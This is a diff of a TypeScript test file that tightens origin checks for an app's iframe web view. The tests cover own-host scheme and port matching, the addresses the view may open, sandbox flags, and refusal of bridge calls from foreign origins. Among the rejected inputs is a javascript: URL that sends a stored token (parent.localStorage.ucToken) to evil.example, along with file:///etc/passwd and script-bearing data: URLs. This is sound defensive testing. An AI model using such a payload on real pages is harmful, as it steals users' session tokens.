@@ -4,8 +4,16 @@ import { appInfoManager } from '../../core/app-info/app-info-manager';
 import { HostLine } from '../../core/line/host-line';
 import { MemoryBackend } from '../../core/prefs/key-value-backend';
 import { SharedPreferencesUtil } from '../../core/prefs/shared-preferences-util';
-import { FRAME_SANDBOX, framePermissions, IframeViewController, VIEW_CHANNEL } from './iframe-browser-view';
+import {
+  FRAME_SANDBOX,
+  framePermissions,
+  frameSandbox,
+  IframeViewController,
+  NOT_OWN_PAGE,
+  VIEW_CHANNEL,
+} from './iframe-browser-view';
 import { echoJsCall, JS_CALL_ACK, JsCallArgumentError, jsCallHandler } from './js-call';
+import { isOwnWebPage, viewableAddress } from './own-web-hosts';
 import { DocumentCookieStore, webViewCookies } from './web-view-cookies';
 
 beforeEach(async () => {
@@ -35,8 +43,13 @@ describe('web view cookies', () => {
   it.each([
     ['https://api.quillon.example/help', true],
     ['https://line2.quillon.example/a?b=1', true],
-    ['http://fin.quillon.example/', true],
+    ['https://fin.quillon.example/', true],
     ['https://API.Quillon.example/x', true],
+    ['https://api.quillon.example:443/x', true],
+    // Another scheme or port of an own host is another origin.
+    ['http://fin.quillon.example/', false],
+    ['https://api.quillon.example:8443/', false],
+    ['wss://api.quillon.example/', false],
     ['https://evil.example/', false],
     ['https://quillon.example.evil.example/', false],
     ['https://api.quillon.example.evil/', false],
@@ -92,7 +105,43 @@ describe('camera and microphone', () => {
     expect(framePermissions('https://api.quillon.example/kyc')).toBe("camera 'src'; microphone 'src'");
     expect(framePermissions('https://evil.example/kyc')).toBe('');
     expect(framePermissions('javascript:alert(1)')).toBe('');
+    expect(framePermissions('https://api.quillon.example:9443/kyc')).toBe('');
     expect(FRAME_SANDBOX).not.toMatch(/top-navigation/);
+  });
+});
+
+describe('the addresses the view opens', () => {
+  it.each([
+    ['https://help.quillon.example/a?b=1#c', false, 'https://help.quillon.example/a?b=1#c'],
+    ['  https://help.quillon.example/  ', false, 'https://help.quillon.example/'],
+    ['http://127.0.0.1:8787/x', true, 'http://127.0.0.1:8787/x'],
+    ['http://127.0.0.1:8787/x', false, undefined],
+    ['javascript:fetch("//evil.example/"+parent.localStorage.ucToken)', true, undefined],
+    ['JavaScript:alert(1)', true, undefined],
+    [' javascript:alert(1)', true, undefined],
+    ['data:text/html,<script>alert(1)</script>', true, undefined],
+    ['blob:https://help.quillon.example/5d1c', true, undefined],
+    ['file:///etc/passwd', true, undefined],
+    ['about:blank', true, undefined],
+    ['//help.quillon.example/', true, undefined],
+    ['', true, undefined],
+  ])('%j (http allowed: %s) opens as %j', (address, allowHttp, want) => {
+    expect(viewableAddress(address, allowHttp)).toBe(want);
+  });
+
+  it('a frame keeps its own origin only when that is not the app origin', () => {
+    const app = 'https://app.quillon.example';
+    expect(frameSandbox('https://help.quillon.example/', app)).toBe(`${FRAME_SANDBOX} allow-same-origin`);
+    expect(frameSandbox('https://app.quillon.example/page.html', app)).toBe(FRAME_SANDBOX);
+    expect(frameSandbox('https://APP.quillon.example:443/', app)).toBe(FRAME_SANDBOX);
+    expect(frameSandbox('https://app.quillon.example:8443/', app)).toBe(`${FRAME_SANDBOX} allow-same-origin`);
+    expect(FRAME_SANDBOX).not.toMatch(/same-origin/);
+  });
+
+  it('the build setting names origins or bare hosts (standing for https)', () => {
+    expect(isOwnWebPage('https://line2.quillon.example')).toBe(true);
+    expect(isOwnWebPage('null')).toBe(false);
+    expect(isOwnWebPage('')).toBe(false);
   });
 });
 
@@ -218,7 +267,21 @@ describe('the iframe view', () => {
     fromPage({ channel: VIEW_CHANNEL, type: 'call', id: 4, handler: 'nope' });
     fromPage({ channel: 'other', type: 'call', id: 5, handler: 'jsCall' });
     fromPage({ channel: VIEW_CHANNEL, type: 'title', title: 'Help' });
+    // A page of another origin (here another port of the API host) is told no and runs nothing.
+    const ran: string[] = [];
+    view.addJavaScriptHandler('spy', () => ran.push('spy'));
+    fromPage({ channel: VIEW_CHANNEL, type: 'call', id: 6, handler: 'spy' }, page, 'https://api.quillon.example:8443');
+    fromPage({ channel: VIEW_CHANNEL, type: 'call', id: 7, handler: 'spy' }, page, 'https://evil.example');
     await new Promise((r) => setTimeout(r, 0));
+    expect(ran).toEqual([]);
+    expect(posted.filter((p) => (p.data as { id: number }).id >= 6)).toEqual([
+      {
+        data: { channel: VIEW_CHANNEL, type: 'reply', id: 6, error: NOT_OWN_PAGE },
+        origin: 'https://api.quillon.example:8443',
+      },
+      { data: { channel: VIEW_CHANNEL, type: 'reply', id: 7, error: NOT_OWN_PAGE }, origin: 'https://evil.example' },
+    ]);
+    posted = posted.filter((p) => (p.data as { id: number }).id < 6);
     expect(posted).toEqual([
       {
         data: { channel: VIEW_CHANNEL, type: 'reply', id: 1, result: 'Received m with body b' },
